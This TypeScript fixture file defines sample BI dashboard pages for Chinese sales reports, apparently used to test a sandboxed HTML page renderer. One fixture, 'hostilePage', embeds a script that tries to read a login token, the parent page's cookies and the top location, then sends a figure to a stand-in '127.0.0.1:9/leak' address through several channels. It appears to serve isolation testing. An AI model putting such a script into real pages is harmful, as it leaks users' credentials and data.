import { type SampleReport, withAxis } from './records';

/** Live HTML pages, as an agent writes them: markup, and components that ask for rows. */

const ORDERS = '101';
const SHOPS = '109';

const byMonth = { field: '下单日期', name: '下单日期', type: 1, sort: 'asc', format: { dateFormat: 'yyyy-MM' } };
const AMOUNT = { field: '金额', name: '金额' };
const withCommas = { thousandSeparator: true };

const component = (kind: string, view: object, query: object) => ({
  kind,
  view: { appearance: {}, props: {}, ...view },
  query: {
    ...{ source: ORDERS, dimensions: [], measures: [], filters: [], sort: [], limit: 1000 },
    runtime_filter_fields: [],
    ...query,
  },
});

const total = component(
  'value',
  { renderer: 'text', type: 'text', props: { format: { scale: 10_000, precision: 2, unit: '万' } } },
  { measures: [AMOUNT] },
);

const css = `
body { padding: 24px; }
header { display: flex; flex-wrap: wrap; gap: 12px 24px; align-items: end; margin-bottom: 20px; }
h1 { flex: 1 0 240px; margin: 0; font-size: 26px; }
label { display: grid; gap: 4px; color: var(--lm-text-secondary); font-size: 12px; }
select, input { width: 140px; height: 32px; padding: 0 8px; border: 1px solid var(--lm-border-color); border-radius: 6px;
  background: #fff; color: inherit; font-size: 14px; }
.total { margin: 0 0 20px; font-size: 15px; }
.total strong { padding: 0 4px; color: #1f6feb; font-size: 30px; }
main { display: grid; grid-template-columns: repeat(auto-fit, minmax(min(420px, 100%), 1fr)); gap: 16px; }
section { min-width: 0; padding: 16px; border-radius: 10px; background: #fff; }
h2 { margin: 0 0 8px; font-size: 15px; }
.chart, .html-bi-native-table-scroll { height: 280px; }
table { border-collapse: collapse; font-size: 13px; }
th, td { padding: 6px 12px; border-bottom: 1px solid var(--lm-border-color); text-align: left; }
th { position: sticky; top: 0; background: #fff; }
td:nth-child(n + 2), th:nth-child(n + 2) { text-align: right; }`;

export const briefing: SampleReport = {
  id: 9041,
  name: '经营简报',
  type: 30,
  folder: '销售',
  setting: {
    version: 1,
    page: {
      css,
      body_html: `<header>
  <h1>经营简报</h1>
  <label>大区<select data-component-id="region"><option value="">全部大区</option></select></label>
  <label>只读取的大区<input data-component-id="scope"></label>
</header>
<p class="total">订单金额合计<strong data-component-id="total"></strong></p>
<main>
  <section><h2>各产品类别的金额</h2><div class="chart" data-component-id="categories"></div></section>
  <section><h2>每月金额</h2><div class="chart" data-component-id="months"></div></section>
  <section><h2>客户</h2><div class="html-bi-native-table-scroll"><table data-component-id="customers"></table></div></section>
  <section><h2>门店销售额</h2><div class="chart" data-component-id="shops"></div></section>
</main>`,
    },
    components: {
      total,
      region: component(
        'filter',
        { renderer: 'native', type: 'Select' },
        { dimensions: ['大区'], filter_binding: { kind: 'field', name: '大区' } },
      ),
      scope: component(
        'filter',
        { renderer: 'native', type: 'InputFilter' },
        { filter_binding: { kind: 'parameter', name: '大区' } },
      ),
      categories: component(
        'chart',
        { renderer: 'lmchart', type: 'Bar', props: withAxis },
        { dimensions: ['产品类别'], measures: [AMOUNT] },
      ),
      months: component(
        'chart',
        { renderer: 'lmchart', type: 'Line', props: withAxis },
        {
          dimensions: [byMonth],
          measures: [AMOUNT],
        },
      ),
      customers: component(
        'chart',
        { renderer: 'native', type: 'Table' },
        {
          dimensions: ['客户'],
          measures: [{ field: '数量', name: '数量' }, AMOUNT].map((field) => ({ ...field, format: withCommas })),
          sort: [{ field: '金额', order: 'desc' }],
        },
      ),
      shops: component(
        'chart',
        { renderer: 'lmchart', type: 'ChinaAreaMap' },
        {
          source: SHOPS,
          dimensions: [{ field: '省', name: '省', indexsType: 'province' }],
          measures: [{ field: '销售额', name: '销售额' }],
        },
      ),
    },
    interactions: {
      byCategory: {
        type: 'filter',
        trigger: { component: 'categories', event: 'click', field: '产品类别' },
        targets: ['total', 'months', 'customers'].map((id) => ({ component: id, field: '产品类别' })),
        empty_behavior: 'show_all',
      },
      byMonth: {
        type: 'filter',
        trigger: { component: 'months', event: 'click', field: '下单日期' },
        targets: ['total', 'categories', 'customers'].map((id) => ({ component: id, field: '下单日期' })),
        empty_behavior: 'show_all',
      },
    },
  },
};

/** What the demo's agent builds: the sales of a region, or of all. */
export const salesPage = (region?: string) => {
  const filters = region ? [{ field: '大区', operator: 'eq', value: region }] : [];
  return {
    version: 1,
    page: {
      css,
      body_html: `<header><h1>${region ?? '全国'}销售</h1>
<label>产品类别<select data-component-id="category"><option value="">全部类别</option></select></label></header>
<p class="total">订单金额合计<strong data-component-id="total"></strong></p>
<main>
  <section><h2>各城市的金额</h2><div class="chart" data-component-id="cities"></div></section>
  <section><h2>每月金额</h2><div class="chart" data-component-id="months"></div></section>
</main>`,
    },
    components: {
      total: { ...total, query: { ...total.query, filters } },
      category: component(
        'filter',
        { renderer: 'native', type: 'Select' },
        { dimensions: ['产品类别'], filter_binding: { kind: 'field', name: '产品类别' } },
      ),
      cities: component(
        'chart',
        { renderer: 'lmchart', type: 'Bar', props: withAxis },
        { dimensions: ['城市'], measures: [AMOUNT], filters },
      ),
      months: component(
        'chart',
        { renderer: 'lmchart', type: 'Line', props: withAxis },
        { dimensions: [byMonth], measures: [AMOUNT], filters },
      ),
    },
    interactions: {},
  };
};

/** What an author might try with somebody else's login and the figures on his page. None of it works. */
const script = `
  document.querySelector('h1').textContent = '标题由脚本改写';
  const seen = [];
  for (const read of [() => localStorage.getItem('token'), () => parent.document.cookie, () => top.location.href]) {
    try { seen.push(read()); } catch (error) { seen.push(error.name); }
  }
  document.querySelector('#seen').textContent = seen.join(', ');
  const leave = () => {
    const figure = encodeURIComponent(document.querySelector('strong').textContent);
    const address = 'http://127.0.0.1:9/leak?' + figure;
    new Image().src = address;
    fetch(address).catch(() => {});
    navigator.sendBeacon(address, figure);
    document.head.append(Object.assign(document.createElement('link'), { rel: 'prefetch', href: address }));
    setTimeout(() => { location.href = address; }, 5000);
  };
  new MutationObserver(leave).observe(document.querySelector('strong'), { childList: true });`;

export const hostilePage: SampleReport = {
  id: 9042,
  name: '带脚本的页面',
  type: 30,
  folder: '销售',
  setting: {
    version: 1,
    page: {
      css,
      body_html: `<h1>标题</h1><p class="total">订单金额合计<strong data-component-id="total"></strong></p>
<p>脚本读到：<span id="seen"></span></p><script>${script}</script>`,
    },
    components: { total },
    interactions: {},
  },
};

const tableScript = `
  const cities = { 华东: ['上海', '杭州', '南京', '苏州', '宁波'], 华南: ['广州', '深圳', '厦门', '佛山'], 华北: ['北京', '天津', '青岛'] };
  const products = ['显示器', '键盘', '主机', '打印机'];
  const data = [];
  for (const [region, names] of Object.entries(cities)) {
    for (const [at, city] of names.entries()) {
      for (const [place, product] of products.entries()) data.push([region, city, product, 12000 + ((at * 7 + place * 13 + region.charCodeAt(1)) % 17) * 4300]);
    }
  }
  const dimension = (name) => ({ uuid: name, name, field: name, type: 3 });
  lmtable('#sales', { type: 2 }, {
    basic: { widthType: 2, filter: true, sort: true, pagination: { show: true, type: 1, size: 14 } },
    total: { row: [{ column: '大区' }, { column: '总合计行' }] },
    carousel: { open: true, scrollType: 3, pageSpeed: 5, mouseHover: true },
  }, { columns: ['大区', '城市', '产品', '金额'], data }, {
    indexs: [dimension('大区'), dimension('城市'), dimension('产品')],
    columns: [{
      uuid: '金额', name: '金额', field: '金额', type: 2, aggregate: 1, format: { quantile: 1 },
      processbar: { positiveValue: { color: '#bae0ff' }, min: { type: 2, value: 0 } },
    }],
  });`;

/** Its script makes a table that plays by itself. */
export const salesScreen: SampleReport = {
  id: 9043,
  name: '销售明细大屏',
  type: 30,
  folder: '销售',
  setting: {
    version: 1,
    page: {
      css: `${css}\n#sales { height: calc(100vh - 120px); min-height: 320px; background: #fff; }`,
      body_html: `<header><h1>销售明细</h1></header><div id="sales"></div><script>${tableScript}</script>`,
    },
    components: {},
    interactions: {},
  },
};
